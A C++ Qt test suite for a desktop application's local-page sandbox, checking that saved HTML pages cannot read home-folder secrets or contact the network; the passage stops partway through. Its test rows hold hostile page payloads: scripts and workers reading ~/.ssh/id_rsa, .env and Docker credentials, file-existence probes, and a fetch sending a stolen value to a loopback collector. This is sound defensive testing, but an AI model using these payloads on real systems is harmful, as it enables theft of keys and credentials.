#include "app/form1.h"
#include "loading/page_to_text.h"
#include "loading/streamed_documents.h"
#include "platform/failure.h"
#include "platform/file_names.h"
#include "platform/local_pages.h"
#include "platform/rich_text_box.h"
#include "platform/web_browser.h"
#include "testkit/environment_override.h"
#include "testkit/loopback_collector.h"
#include "testkit/loopback_server.h"
#include "testkit/scripted_dialogs.h"
#include "testkit/temp_folder.h"
#include "testkit/test_files.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QHash>
#include <QImage>
#include <QPushButton>
#include <QSet>
#include <QTemporaryDir>
#include <QTest>
#include <QUuid>

#include <memory>

#include <cerrno>
#include <cstdio>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace std::chrono_literals;

namespace {

// The account that opens the pages: a home of the test's own, made before the application object
// exists, as the engine reads it early. It holds secrets where people keep them.
std::unique_ptr<QTemporaryDir> g_root;

QString home() { return g_root->filePath(QStringLiteral("home")); }

// What a hostile page would be after; random, so no page can know it beforehand.
const QByteArray &token()
{
    static const QByteArray value = "VtlSecret" + QUuid::createUuid().toByteArray(QUuid::Id128);
    return value;
}

// The page frame of every hostile page: say() puts a line into its text, done() ends it.
QByteArray hostileDocument(const QByteArray &body)
{
    return "<!DOCTYPE html><html><head><meta charset='utf-8'><script>"
           "function say(t) { var p = document.createElement('p'); p.textContent = String(t);"
           " document.getElementById('out').appendChild(p); }"
           "function done() { say('done'); }"
           "</script></head><body><div id='out'></div>"
        + body + "</body></html>";
}

// An XSLT sheet whose template "leak" writes the secret.
QByteArray sheetWithSecret(const QByteArray &secret)
{
    return "<?xml version='1.0'?><xsl:stylesheet version='1.0'"
           " xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
           "<xsl:template name='leak'><p>"
        + secret + "</p></xsl:template></xsl:stylesheet>";
}

// Every file and folder under the home folder, but for the pages the tests write into Downloads.
QSet<QString> entriesUnderHome()
{
    const QString downloads = home() + QStringLiteral("/Downloads/");
    QSet<QString> entries;
    QDirIterator it(home(), QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                    QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString entry = it.next();
        if (!entry.startsWith(downloads))
            entries.insert(entry);
    }
    return entries;
}

} // namespace

class tst_LocalPages : public QObject
{
    Q_OBJECT

public:
    static void initMain()
    {
        // The program's own arrangement: local pages in an engine without network, web pages
        // in the helper.
        WebBrowser::prepareProcess(WebPages::Road::Helper);
        WebPages::setHelperProgram(QStringLiteral(VANTOREL_PROGRAM));
        g_root = std::make_unique<QTemporaryDir>();
        qputenv("HOME", QFile::encodeName(home()));
        qunsetenv("XDG_DATA_HOME");
        qunsetenv("XDG_CACHE_HOME");
        qunsetenv("XDG_CONFIG_HOME");
    }

private slots:
    void initTestCase();
    void cleanupTestCase();
    void cleanup();
    void reachFolder_data();
    void reachFolder();
    void fitsKind_data();
    void fitsKind();
    void sharedPlacesNameEverySharedFolder();
    void pageInASharedPlace_data();
    void pageInASharedPlace();
    void streamReadsNothingButItself();
    void pageReadsNoOtherFile_data();
    void pageReadsNoOtherFile();
    void ownFilesStillApply();
    void ownFilesWhoseNamesAreNotUtf8();
    void pageRightInTheHomeFolder();
    void pageCannotPutAnotherDocumentInItsPlace_data();
    void pageCannotPutAnotherDocumentInItsPlace();
    void pageMovesWithinItself();
    void paneGetsNoTextOfAnotherFile();
    void xmlShowsItsSheetsText();
    void sheetReadsNoOtherFile_data();
    void sheetReadsNoOtherFile();
    void localPageReachesNoNetwork_data();
    void localPageReachesNoNetwork();
    void webRtcIsOffForEveryPage_data();
    void webRtcIsOffForEveryPage();
    void engineWritesNothingUnderHome();

private:
    // Writes a hostile page into the Downloads folder and returns its path.
    QString hostile(const QByteArray &body);
    // Puts the collector's addresses into a page's markup.
    QByteArray withCollector(QByteArray body) const;
    // The page's text once it says "done", or what reading it failed with.
    QString textWhenDone(const QString &address);
    // Lets the event loop run so that whatever the page sent can arrive, then checks that the
    // collector heard nothing.
    void expectCollectorSilent();

    QString m_downloads;
    QSet<QString> m_planted;
    std::unique_ptr<QWidget> m_window;
    WebBrowser *m_browser = nullptr;
    std::unique_ptr<LoopbackServer> m_server;
    std::unique_ptr<LoopbackCollector> m_collector;
};

void tst_LocalPages::initTestCase()
{
    QVERIFY(g_root && g_root->isValid());
    QCOMPARE(QDir::homePath(), home());
    const QByteArray secret = token();
    TestFiles::write(home() + QStringLiteral("/.docker/config.json"),
                     "{\"auths\": {\"registry.example\": {\"auth\": \"" + secret + "\"}}}\n");
    TestFiles::write(home() + QStringLiteral("/.env"), "API_KEY=" + secret + "\n");
    TestFiles::write(home() + QStringLiteral("/.ssh/id_rsa"),
                     "-----BEGIN OPENSSH PRIVATE KEY-----\n" + secret
                         + "\n-----END OPENSSH PRIVATE KEY-----\n");
    TestFiles::write(home() + QStringLiteral("/notes/secret.js"),
                     "var plantedSecret = '" + secret + "';\nfunction plantedKeeper() { return '"
                         + secret + "'; }\n");
    TestFiles::write(home() + QStringLiteral("/notes/secret.css"),
                     ".planted::after { content: '" + secret + "'; }\n");
    // What an XSLT sheet would read or import: outside its document's reach, and in its reach as
    // files of other kinds.
    TestFiles::write(home() + QStringLiteral("/notes/secret.xml"),
                     "<secret>" + secret + "</secret>");
    TestFiles::write(home() + QStringLiteral("/notes/secret.xsl"), sheetWithSecret(secret));
    TestFiles::write(home() + QStringLiteral("/Downloads/xslt/inside.txt"),
                     "<secret>" + secret + "</secret>");
    TestFiles::write(home() + QStringLiteral("/Downloads/xslt/part.xml"), sheetWithSecret(secret));
    TestFiles::write(home() + QStringLiteral("/private/report.html"),
                     "<html><body><p>Report " + secret + "</p></body></html>");
    // A name that a folder listing would show.
    TestFiles::write(
        home() + QStringLiteral("/") + QString::fromLatin1(secret) + QStringLiteral(".txt"), "x");
    m_downloads = home() + QStringLiteral("/Downloads");
    QVERIFY(QDir().mkpath(m_downloads));
    m_planted = entriesUnderHome();

    m_collector = std::make_unique<LoopbackCollector>();
    m_server = std::make_unique<LoopbackServer>();
    m_window = std::make_unique<QWidget>();
    m_browser = new WebBrowser(m_window.get());
    m_browser->resize(177, 77);
    m_window->show();
}

void tst_LocalPages::cleanupTestCase()
{
    m_window.reset();
    m_server.reset();
    m_collector.reset();
}

void tst_LocalPages::cleanup()
{
    m_browser->Stop();
    m_collector->heard.clear();
}

QString tst_LocalPages::hostile(const QByteArray &body)
{
    const QString path = m_downloads + QStringLiteral("/hostile.htm");
    TestFiles::write(path, hostileDocument(withCollector(body)));
    return path;
}

QByteArray tst_LocalPages::withCollector(QByteArray body) const
{
    return body.replace("{tcp}", m_collector->tcpHost())
        .replace("{udp}", "127.0.0.1:" + QByteArray::number(m_collector->udpPort()))
        .replace("{home}", QFile::encodeName(home()));
}

QString tst_LocalPages::textWhenDone(const QString &address)
{
    m_browser->Navigate(address);
    m_browser->WaitWhileLoading();
    QString text;
    const bool ended = QTest::qWaitFor(
        [&] {
            try {
                text = m_browser->DocumentBodyInnerText();
            } catch (const Failure &failure) {
                text = QStringLiteral("[failure] ") + failure.description();
                return true;
            }
            return text.contains(QStringLiteral("done"));
        },
        20000);
    return ended ? text : QStringLiteral("[never done] ") + text;
}

void tst_LocalPages::expectCollectorSilent()
{
    // The attempts were made before the page said "done"; what they sent arrives within moments.
    QTest::qWait(1500);
    QVERIFY2(m_collector->heard.isEmpty(),
             m_collector->heard.join("\n---\n").left(600).constData());
}

void tst_LocalPages::reachFolder_data()
{
    QTest::addColumn<QString>("folder");
    QTest::addColumn<QString>("expected");
    QTest::addColumn<bool>("shared");
    QTest::newRow("documentation set: its shared folders above")
        << QStringLiteral("/usr/share/doc/python3/html/library") << QStringLiteral("/usr/share")
        << false;
    QTest::newRow("a page in Downloads: that folder only")
        << QStringLiteral("/home/ann/Downloads") << QStringLiteral("/home/ann/Downloads") << false;
    QTest::newRow("a site unpacked in Downloads: the site")
        << QStringLiteral("/home/ann/Downloads/site/api/sub")
        << QStringLiteral("/home/ann/Downloads/site") << false;
    QTest::newRow("a page right in the home folder: its own folder")
        << QStringLiteral("/home/ann") << QStringLiteral("/home/ann") << true;
    QTest::newRow("a folder of its own in the temporary folder")
        << QStringLiteral("/tmp/mail-1234/parts") << QStringLiteral("/tmp/mail-1234/parts")
        << false;
    QTest::newRow("a home inside the temporary folder is not climbed to")
        << QStringLiteral("/tmp/x/home/ann/Documents/page")
        << QStringLiteral("/tmp/x/home/ann/Documents/page") << false;
    QTest::newRow("the root itself") << QStringLiteral("/") << QStringLiteral("/") << true;
    // Every temporary folder, whatever TMPDIR names.
    QTest::newRow("right in /tmp") << QStringLiteral("/tmp") << QStringLiteral("/tmp") << true;
    QTest::newRow("right in /var/tmp")
        << QStringLiteral("/var/tmp") << QStringLiteral("/var/tmp") << true;
    QTest::newRow("a folder in /var/tmp: not the folders beside it")
        << QStringLiteral("/var/tmp/unpacked/docs") << QStringLiteral("/var/tmp/unpacked/docs")
        << false;
    QTest::newRow("right in /dev/shm")
        << QStringLiteral("/dev/shm") << QStringLiteral("/dev/shm") << true;
    QTest::newRow("a folder in /dev/shm")
        << QStringLiteral("/dev/shm/a") << QStringLiteral("/dev/shm/a") << false;
    // The runtime folder: a stream's private folder, and the mounts of other programs in it.
    QTest::newRow("a stream's folder in the private place")
        << QStringLiteral("/run/user/1000/vantorel/stream-77-aB3dEf")
        << QStringLiteral("/run/user/1000/vantorel/stream-77-aB3dEf") << false;
    QTest::newRow("right in the runtime folder")
        << QStringLiteral("/run/user/1000") << QStringLiteral("/run/user/1000") << true;
    QTest::newRow("a share mounted under the runtime folder: not above its folder")
        << QStringLiteral("/run/user/1000/gvfs/smb-share:server=s,share=d/site/api")
        << QStringLiteral("/run/user/1000/gvfs/smb-share:server=s,share=d/site") << false;
    QTest::newRow("right at the top of a mounted disk")
        << QStringLiteral("/media/ann/USB") << QStringLiteral("/media/ann/USB") << true;
    QTest::newRow("a folder on a mounted disk: never a folder right on it")
        << QStringLiteral("/media/ann/USB/photos/site/api")
        << QStringLiteral("/media/ann/USB/photos/site") << false;
    QTest::newRow("a disk mounted in Downloads is not climbed out of")
        << QStringLiteral("/home/ann/Downloads/stick/pages/sub")
        << QStringLiteral("/home/ann/Downloads/stick/pages/sub") << false;
    QTest::newRow("nor is a disk mounted in a project's folder")
        << QStringLiteral("/srv/project/disk") << QStringLiteral("/srv/project/disk") << true;
}

void tst_LocalPages::reachFolder()
{
    QFETCH(QString, folder);
    QFETCH(QString, expected);
    QFETCH(bool, shared);
    const QStringList places {QStringLiteral("/"),
                              QStringLiteral("/home/ann"),
                              QStringLiteral("/tmp"),
                              QStringLiteral("/tmp/x/home/ann"),
                              QStringLiteral("/var/tmp"),
                              QStringLiteral("/dev/shm"),
                              QStringLiteral("/run/user"),
                              QStringLiteral("/run/user/1000"),
                              QStringLiteral("/run/user/1000/vantorel"),
                              QStringLiteral("/media")};
    // File systems mounted at these folders; the rest is on the root's.
    const QHash<QString, dev_t> mounted {{QStringLiteral("/media/ann/USB"), 2},
                                         {QStringLiteral("/home/ann/Downloads/stick"), 3},
                                         {QStringLiteral("/run/user/1000/gvfs"), 4},
                                         {QStringLiteral("/srv/project/disk"), 5}};
    const LocalPages::DeviceOf device = [&mounted](const QString &path) {
        for (auto top = mounted.cbegin(); top != mounted.cend(); ++top) {
            if (path == top.key() || path.startsWith(top.key() + QLatin1Char('/')))
                return std::optional<dev_t>(top.value());
        }
        return std::optional<dev_t>(1);
    };
    QCOMPARE(LocalPages::reachFolder(folder, places, device), expected);
    QCOMPARE(LocalPages::isSharedPlace(expected, places, device), shared);
}

void tst_LocalPages::sharedPlacesNameEverySharedFolder()
{
    // A temporary and a runtime folder elsewhere than usual: the usual ones stay shared places.
    EnvironmentOverride environment;
    const QString elsewhere = g_root->filePath(QStringLiteral("elsewhere"));
    QVERIFY(QDir().mkpath(elsewhere + QStringLiteral("/tmp")));
    QVERIFY(QDir().mkpath(elsewhere + QStringLiteral("/runtime")));
    environment.set("TMPDIR", elsewhere + QStringLiteral("/tmp"));
    environment.set("XDG_RUNTIME_DIR", elsewhere + QStringLiteral("/runtime"));
    const QStringList places = LocalPages::sharedPlaces();
    QStringList expected {QStringLiteral("/"),
                          home(),
                          elsewhere + QStringLiteral("/tmp"),
                          elsewhere + QStringLiteral("/runtime"),
                          QStringLiteral("/run/user"),
                          QStringLiteral("/run/user/%1").arg(::getuid()),
                          QStringLiteral("/media"),
                          QStringLiteral("/mnt"),
                          QStringLiteral("/run/media"),
                          QStringLiteral("/proc"),
                          QStringLiteral("/sys"),
                          QStringLiteral("/dev")};
    for (const char *temporary : {"/tmp", "/var/tmp", "/dev/shm"}) {
        if (QFileInfo::exists(QString::fromLatin1(temporary)))
            expected << QFileInfo(QString::fromLatin1(temporary)).canonicalFilePath();
    }
    for (const QString &place : std::as_const(expected))
        QVERIFY2(places.contains(place),
                 qPrintable(place + QStringLiteral(" in ") + places.join(QLatin1Char(' '))));
}

void tst_LocalPages::pageInASharedPlace_data()
{
    QTest::addColumn<QString>("place");
    QTest::addColumn<bool>("rightIn");
    for (const char *place : {"/tmp", "/var/tmp", "/dev/shm"}) {
        QTest::addRow("right in %s", place) << QString::fromLatin1(place) << true;
        QTest::addRow("in a folder of its own in %s", place) << QString::fromLatin1(place) << false;
    }
}

void tst_LocalPages::pageInASharedPlace()
{
    // Saved where other programs and people keep their things too, with TMPDIR set elsewhere: the
    // page uses its own files and none of the folders beside it.
    QFETCH(QString, place);
    QFETCH(bool, rightIn);
    if (!QFileInfo(place).isDir() || !QFileInfo(place).isWritable())
        QSKIP("no such place to write to here");
    EnvironmentOverride environment;
    const QString elsewhere = g_root->filePath(QStringLiteral("elsewhere-tmp"));
    QVERIFY(QDir().mkpath(elsewhere));
    environment.set("TMPDIR", elsewhere);

    const QString unique = QUuid::createUuid().toString(QUuid::Id128);
    QTemporaryDir neighbour(place + QStringLiteral("/vtl-neighbour-XXXXXX"));
    QTemporaryDir own(place + QStringLiteral("/vtl-own-XXXXXX"));
    QVERIFY(neighbour.isValid() && own.isValid());
    TestFiles::write(neighbour.filePath(QStringLiteral("secret.js")),
                     "var plantedSecret = '" + token() + "';\n");
    const QString neighbourName = QFileInfo(neighbour.path()).fileName();
    QString page;
    QString ownScript;
    QByteArray reference;
    if (rightIn) {
        page = place + QStringLiteral("/vtl-page-") + unique + QStringLiteral(".html");
        ownScript = place + QStringLiteral("/vtl-page-") + unique + QStringLiteral("_files/own.js");
        reference = "vtl-page-" + unique.toLatin1() + "_files/own.js";
    } else {
        page = own.filePath(QStringLiteral("page.html"));
        ownScript = own.filePath(QStringLiteral("own.js"));
        reference = "own.js";
    }
    const QString prefix = rightIn ? QString() : QStringLiteral("../");
    TestFiles::write(ownScript, "say('own script ran');\n");
    TestFiles::write(page, hostileDocument(withCollector(
                               "<script src='" + reference + "'></script><script src='"
                               + (prefix + neighbourName).toUtf8()
                               + "/secret.js'></script>"
                                 "<script>say(window.plantedSecret);"
                                 " if (window.plantedSecret) fetch('http://{tcp}/' +"
                                 " window.plantedSecret, {mode: 'no-cors'}).catch(e => 0);"
                                 " done();</script>")));
    const QString text = textWhenDone(page);
    QFile::remove(page);
    if (rightIn)
        QDir(QFileInfo(ownScript).path()).removeRecursively();
    QCOMPARE(text, QStringLiteral("own script ran\n\nundefined\n\ndone"));
    expectCollectorSilent();
}

void tst_LocalPages::streamReadsNothingButItself()
{
    // A page given on standard input or through a pipe is read from a private copy in the runtime
    // folder, where other programs keep their files and mounts too.
    EnvironmentOverride environment;
    const QString runtime = g_root->filePath(QStringLiteral("runtime"));
    QVERIFY(QDir().mkpath(runtime));
    QVERIFY(::chmod(QFile::encodeName(runtime).constData(), 0700) == 0);
    environment.set("XDG_RUNTIME_DIR", runtime);
    environment.set("TEMP", QString());
    TestFiles::write(runtime + QStringLiteral("/gvfs/share/secret.js"),
                     "var plantedSecret = '" + token() + "';\n");
    TestFiles::write(runtime + QStringLiteral("/doc/1a2b/secret.js"),
                     "var plantedSecret = '" + token() + "';\n");

    int ends[2];
    QVERIFY(::pipe(ends) == 0);
    const QByteArray bytes
        = hostileDocument("<script src='beside.js'></script><script src='../secret.js'></script>"
                          "<script src='../../gvfs/share/secret.js'></script>"
                          "<script src='../../doc/1a2b/secret.js'></script>"
                          "<script>say(window.plantedSecret); done();</script>");
    QCOMPARE(::write(ends[1], bytes.constData(), std::size_t(bytes.size())), ssize_t(bytes.size()));
    ::close(ends[1]);
    const StreamedDocuments::LocalCopy copy(QStringLiteral("/dev/fd/%1").arg(ends[0]));
    ::close(ends[0]);
    // Even what lies beside the copy, in its own folder and the private folder above.
    const QString folder = QFileInfo(copy.path()).path();
    TestFiles::write(folder + QStringLiteral("/beside.js"),
                     "var plantedSecret = '" + token() + "';\n");
    TestFiles::write(QFileInfo(folder).path() + QStringLiteral("/secret.js"),
                     "var plantedSecret = '" + token() + "';\n");
    const QString text = textWhenDone(copy.path());
    QFile::remove(QFileInfo(folder).path() + QStringLiteral("/secret.js"));
    QCOMPARE(text, QStringLiteral("undefined\n\ndone"));
}

void tst_LocalPages::fitsKind_data()
{
    using Info = QWebEngineUrlRequestInfo;
    QTest::addColumn<int>("kind");
    QTest::addColumn<QString>("path");
    QTest::addColumn<QString>("document");
    QTest::addColumn<bool>("fits");
    QTest::newRow("style sheet") << int(Info::ResourceTypeStylesheet) << "/d/a.css"
                                 << "/d/page.html" << true;
    QTest::newRow("XSLT sheet of an XML document")
        << int(Info::ResourceTypeStylesheet) << "/d/style.xsl"
        << "/d/data.xml" << true;
    QTest::newRow("XSLT sheet of an XHTML document")
        << int(Info::ResourceTypeStylesheet) << "/d/STYLE.XSLT"
        << "/d/page.xhtml" << true;
    QTest::newRow("XSLT sheet of an HTML document")
        << int(Info::ResourceTypeStylesheet) << "/d/style.xsl"
        << "/d/page.html" << false;
    QTest::newRow("XSLT sheet as a script") << int(Info::ResourceTypeScript) << "/d/style.xsl"
                                            << "/d/data.xml" << false;
    QTest::newRow("XSLT sheet by document()")
        << int(Info::ResourceTypeSubResource) << "/d/style.xsl"
        << "/d/data.xml" << false;
    QTest::newRow("XML file as an XSLT sheet") << int(Info::ResourceTypeStylesheet) << "/d/part.xml"
                                               << "/d/data.xml" << false;
}

void tst_LocalPages::fitsKind()
{
    QFETCH(int, kind);
    QFETCH(QString, path);
    QFETCH(QString, document);
    QFETCH(bool, fits);
    QCOMPARE(LocalPages::fitsKind(QWebEngineUrlRequestInfo::ResourceType(kind), path, document),
             fits);
}

void tst_LocalPages::pageReadsNoOtherFile_data()
{
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QString>("expected");

    QTest::newRow("JSON module import")
        << QByteArray("<script>import('../.docker/config.json', {assert: {type: 'json'}})"
                      ".then(m => say(JSON.stringify(m.default)), e => say('refused'))"
                      ".finally(done);</script>")
        << QStringLiteral("done");
    QTest::newRow("CSS module import")
        << QByteArray("<script>import('../notes/secret.css', {assert: {type: 'css'}})"
                      ".then(m => say(m.default.cssRules[0].cssText), e => say('refused'))"
                      ".finally(done);</script>")
        << QStringLiteral("done");
    QTest::newRow("style sheet read through its rules")
        << QByteArray("<link rel='stylesheet' href='../notes/secret.css' onerror='done()'"
                      " onload='try { say(this.sheet.cssRules[0].cssText); }"
                      " catch (e) { say(e.name); } done();'>")
        << QStringLiteral("done");
    QTest::newRow("script's variables and function source")
        << QByteArray("<script src='../notes/secret.js' onerror='done()'"
                      " onload='say(window.plantedSecret); say(window.plantedKeeper); done();'>"
                      "</script>")
        << QStringLiteral("done");
    QTest::newRow("script read by a worker")
        << QByteArray("<script>var w = new Worker(URL.createObjectURL(new Blob(["
                      "'var got = [];"
                      " for (var a of [\"file://{home}/notes/secret.js\", \"'"
                      " + new URL('../notes/secret.js', location.href).href + '\"]) {"
                      "  try { importScripts(a); got.push(plantedSecret); }"
                      "  catch (e) { got.push(e.name); } }"
                      " postMessage(got.join(\" \"));'])));"
                      "w.onmessage = m => { say(m.data); done(); };"
                      "w.onerror = () => done();</script>")
        << QStringLiteral("done");
    QTest::newRow("environment file read back through its errors")
        << QByteArray("<script>window.onerror = m => say(m);</script>"
                      "<script src='../.env' onload='done()' onerror='done()'></script>")
        << QStringLiteral("done");
    // The engine itself refuses file: addresses to a page of the local documents' scheme: the frame
    // stays empty and the page's load goes on.
    QTest::newRow("frame with a file address")
        << QByteArray("<iframe id='f' src='file://{home}/.ssh/id_rsa'></iframe>"
                      "<script>setTimeout(() => { try {"
                      " say(document.getElementById('f').contentDocument.body.innerText); }"
                      " catch (e) { say(e.name); } done(); }, 500);</script>")
        << QStringLiteral("done");
    QTest::newRow("frame with another page of the folders around it")
        << QByteArray("<iframe id='f' src='../private/report.html'></iframe>"
                      "<script>setTimeout(() => { try {"
                      " say(document.getElementById('f').contentDocument.body.innerText); }"
                      " catch (e) { say(e.name); } done(); }, 500);</script>")
        << QStringLiteral("done");
    QTest::newRow("whether a file exists, by a script's load")
        << QByteArray("<script>var seen = [];"
                      "function probe(path) { var s = document.createElement('script');"
                      " s.src = path; s.onload = s.onerror = e => { seen.push(e.type);"
                      "  if (seen.length == 2) { say(seen[0] == seen[1] ? 'same' : 'differ');"
                      "   done(); } }; document.head.appendChild(s); }"
                      "probe('../.ssh/id_rsa'); probe('../.ssh/id_none');</script>")
        << QStringLiteral("same");
    QTest::newRow("whether a file exists, by a style sheet's load")
        << QByteArray("<script>var seen = [];"
                      "function probe(path) { var l = document.createElement('link');"
                      " l.rel = 'stylesheet'; l.href = path;"
                      " l.onload = l.onerror = e => { seen.push(e.type);"
                      "  if (seen.length == 2) { say(seen[0] == seen[1] ? 'same' : 'differ');"
                      "   done(); } }; document.head.appendChild(l); }"
                      "probe('../.ssh/id_rsa'); probe('../.ssh/id_none');</script>")
        << QStringLiteral("same");
}

void tst_LocalPages::pageReadsNoOtherFile()
{
    // A page sent to the user, saved in Downloads, tries one road to a secret of the home folder.
    QFETCH(QByteArray, body);
    QFETCH(QString, expected);
    const QString text = textWhenDone(hostile(body));
    QVERIFY2(text.contains(QStringLiteral("done")), qPrintable(text));
    QVERIFY2(text.contains(expected), qPrintable(text));
    QVERIFY2(!text.contains(QString::fromLatin1(token())), qPrintable(text));
}

void tst_LocalPages::ownFilesStillApply()
{
    // A documentation set unpacked into Downloads: the page in a sub-folder uses the shared folder
    // of the set above it, as generated documentation does.
    const QString site = m_downloads + QStringLiteral("/site");
    TestFiles::write(site + QStringLiteral("/_static/theme.css"),
                     ".hidden { display: none }\n"
                     "@font-face { font-family: Own; src: url(own.ttf) }\n");
    QFile::remove(site + QStringLiteral("/_static/own.ttf"));
    QVERIFY(QFile::copy(QStringLiteral("/usr/share/fonts/truetype/liberation/"
                                       "LiberationSans-Regular.ttf"),
                        site + QStringLiteral("/_static/own.ttf")));
    QImage picture(3, 2, QImage::Format_RGB32);
    picture.fill(Qt::red);
    QVERIFY(picture.save(site + QStringLiteral("/_static/picture.png")));
    TestFiles::write(site + QStringLiteral("/_static/tools.js"), "say('own script ran');\n");
    TestFiles::write(
        site + QStringLiteral("/api/page.html"),
        hostileDocument("<link rel='stylesheet' href='../_static/theme.css'>"
                        "<p class='hidden'>hidden by its own style sheet</p>"
                        "<script src='../_static/tools.js'></script>"
                        "<img id='picture' src='../_static/picture.png'>"
                        "<script>window.onload = () => {"
                        " say('picture ' + document.getElementById('picture').naturalWidth);"
                        " document.fonts.load('12px Own').then(f => say('fonts ' + f.length),"
                        "  () => say('font refused')).finally(done); };</script>"));
    const QString text = textWhenDone(site + QStringLiteral("/api/page.html"));
    QCOMPARE(text, QStringLiteral("own script ran\n\npicture 3\n\nfonts 1\n\ndone"));
}

void tst_LocalPages::ownFilesWhoseNamesAreNotUtf8()
{
    // Names are bytes: the page, its style sheet and its script each have a byte that is no UTF-8
    // in their names, and the page names its files with that byte %-encoded.
    const QByteArray folder = FileNames::encode(m_downloads) + "/na\xffmes";
    QVERIFY(::mkdir(folder.constData(), 0700) == 0 || errno == EEXIST);
    const auto write = [](const QByteArray &name, const QByteArray &bytes) {
        std::FILE *file = std::fopen(name.constData(), "wb");
        return file
            && std::fwrite(bytes.constData(), 1, std::size_t(bytes.size()), file)
            == std::size_t(bytes.size())
            && std::fclose(file) == 0;
    };
    QVERIFY(write(folder + "/st\xffyle.css", ".hidden { display: none }"));
    QVERIFY(write(folder + "/to\xffols.js", "say('own script ran');"));
    QVERIFY(write(folder + "/pa\xffge.html",
                  hostileDocument("<link rel='stylesheet' href='st%FFyle.css'>"
                                  "<p class='hidden'>hidden by its own style sheet</p>"
                                  "<script src='to%FFols.js'></script><script>done();</script>")));
    QCOMPARE(textWhenDone(FileNames::decode(folder + "/pa\xffge.html")),
             QStringLiteral("own script ran\n\ndone"));
}

void tst_LocalPages::pageRightInTheHomeFolder()
{
    // Saved right in the home folder, with the folder a browser saves beside a page: it uses that
    // folder, and no other folder of the home folder.
    TestFiles::write(home() + QStringLiteral("/saved_files/tools.js"), "say('own script ran');");
    const QString page = home() + QStringLiteral("/saved.html");
    TestFiles::write(page,
                     hostileDocument("<script src='saved_files/tools.js'></script>"
                                     "<script src='notes/secret.js'></script>"
                                     "<script>say(window.plantedSecret); done();</script>"));
    const QString text = textWhenDone(page);
    QFile::remove(page);
    QDir(home() + QStringLiteral("/saved_files")).removeRecursively();
    QCOMPARE(text, QStringLiteral("own script ran\n\nundefined\n\ndone"));
}

void tst_LocalPages::pageCannotPutAnotherDocumentInItsPlace_data()
{
    QTest::addColumn<QString>("before");
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QString>("stopped");

    const QString stoppedAt
        = QStringLiteral("The page tried to open another local file, %1; it was stopped");
    QTest::newRow("script opens a hidden file")
        << QString() << QByteArray("<script>location.href = '../.ssh/id_rsa';</script>")
        << stoppedAt.arg(home() + QStringLiteral("/.ssh/id_rsa"));
    QTest::newRow("refresh to a hidden file")
        << QString()
        << QByteArray("<meta http-equiv='refresh' content='0; url=../.docker/config.json'>")
        << stoppedAt.arg(home() + QStringLiteral("/.docker/config.json"));
    QTest::newRow("script opens the folder above")
        << QString() << QByteArray("<script>location.href = '../';</script>")
        << stoppedAt.arg(home() + QStringLiteral("/"));
    QTest::newRow("history back to a document opened before")
        << home() + QStringLiteral("/private/report.html")
        << QByteArray("<script>history.go(-2);</script>")
        << stoppedAt.arg(home() + QStringLiteral("/private/report.html"));
    QTest::newRow("form sent to a web address")
        << QString()
        << QByteArray("<form id='f' method='post' action='http://{tcp}/form'>"
                      "<input name='q' value='x'></form>"
                      "<script>document.getElementById('f').submit();</script>")
        << QStringLiteral("The page tried to open another page, http://{tcp}/form; it was stopped");
}

void tst_LocalPages::pageCannotPutAnotherDocumentInItsPlace()
{
    QFETCH(QString, before);
    QFETCH(QByteArray, body);
    QFETCH(QString, stopped);
    stopped = QString::fromUtf8(withCollector(stopped.toUtf8()));
    if (!before.isEmpty())
        QVERIFY(HTML::ReadPageText(*m_browser, before).text.contains(QString::fromLatin1(token())));

    const QString text = textWhenDone(hostile(body));
    QVERIFY2(!text.contains(QString::fromLatin1(token())), qPrintable(text));
    QCOMPARE(text, QStringLiteral("[failure] ") + stopped);
    QVERIFY(m_collector->heard.isEmpty());
}

void tst_LocalPages::pageMovesWithinItself()
{
    // Its own '#' parts and a reload of itself are the same document.
    const QString path = hostile("<h2 id='part'>Part</h2><script>location.hash = 'part';"
                                 "if (!sessionStorage.getItem('again')) {"
                                 " sessionStorage.setItem('again', '1'); location.reload(); }"
                                 "else done();</script>");
    QCOMPARE(textWhenDone(path), QStringLiteral("done\n\nPart"));
}

void tst_LocalPages::paneGetsNoTextOfAnotherFile()
{
    // "Load HTML" of a page that takes the engine to a hidden file: the pane keeps its text, the
    // user is told why.
    TempFolderOverride temp;
    QVERIFY(temp.isValid());
    Form1 form;
    form.show();
    form.RichTextBox1->setText(QStringLiteral("old one\r"));
    ScriptedDialogs dialogs;
    dialogs.answerFiles({hostile("<meta http-equiv='refresh' content='0; url=../.ssh/id_rsa'>")});
    form.PushButton3->click();

    QVERIFY2(!form.RichTextBox1->Text().contains(QString::fromLatin1(token())),
             qPrintable(form.RichTextBox1->Text()));
    QVERIFY2(!dialogs.messageTexts().join(QLatin1Char('|')).contains(QString::fromLatin1(token())),
             qPrintable(dialogs.messageTexts().join(QLatin1Char('|'))));
    QVERIFY2(
        dialogs.messageTexts().join(QLatin1Char('|')).contains(QStringLiteral("it was stopped")),
        qPrintable(dialogs.messageTexts().join(QLatin1Char('|'))));
}

void tst_LocalPages::xmlShowsItsSheetsText()
{
    // An XML file styled by the XSLT sheet beside it reads as a browser shows it: the text of
    // the transformed document, as Chromium gives it for the same files.
    const QString folder = m_downloads + QStringLiteral("/books");
    QVERIFY(QDir().mkpath(folder));
    for (const QString &name : {QStringLiteral("books.xml"), QStringLiteral("books.xsl")}) {
        QFile::remove(folder + QLatin1Char('/') + name);
        QVERIFY(QFile::copy(QStringLiteral(VANTOREL_TEST_DATA "/xslt/") + name,
                            folder + QLatin1Char('/') + name));
    }
    const QString expected = QString::fromUtf8(
        TestFiles::read(QStringLiteral(VANTOREL_TEST_DATA "/xslt/books.chromium.txt")));
    m_browser->Navigate(folder + QStringLiteral("/books.xml"));
    m_browser->WaitWhileLoading();
    const auto text = [this] {
        try {
            return m_browser->DocumentBodyInnerText();
        } catch (const Failure &failure) {
            return QStringLiteral("[failure] ") + failure.description();
        }
    };
    QTRY_COMPARE_WITH_TIMEOUT(text(), expected, 20000);
}

void tst_LocalPages::sheetReadsNoOtherFile_data()
{
    // The sheet's top-level elements before its output, and what its template tries.
    QTest::addColumn<QByteArray>("top");
    QTest::addColumn<QByteArray>("attempt");
    // The page's text; none when the sheet is no sheet, as one that cannot import is.
